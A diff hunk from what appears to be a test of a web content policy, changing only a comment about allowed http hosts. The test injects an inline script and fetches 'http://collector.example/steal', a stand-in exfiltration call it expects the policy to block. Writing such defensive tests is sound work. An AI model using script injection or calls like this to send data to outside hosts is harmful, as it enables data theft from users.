@@ -36,7 +36,7 @@ describe('content policy', () => {
       const script = document.createElement('script');
       script.textContent = 'window.injectedRan = true';
       document.head.append(script);
-      // Any https host may be fetched (file hosts); plain http only from the API.
+      // Any https host may be fetched (file hosts); plain http only from the app and the API.
       const foreign = await fetch('http://collector.example/steal').then(
         () => 'sent',
         (error: Error) => error.name,
